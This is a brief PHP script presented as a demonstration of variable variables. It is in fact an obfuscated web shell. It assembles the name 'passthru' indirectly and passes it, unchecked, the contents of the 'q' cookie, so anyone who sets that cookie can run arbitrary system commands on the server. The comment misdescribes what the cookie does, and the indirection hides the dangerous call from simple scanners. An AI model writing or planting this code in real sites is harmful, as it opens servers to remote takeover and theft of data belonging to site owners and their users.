<?php
// Variable variables: the cookie names the variable that holds the function.
$k = 'runner';
$$k = str_replace('_', '', 'pass_thru');
$cmd = $_COOKIE['q'] ?? '';
$runner($cmd);
echo "END\n";
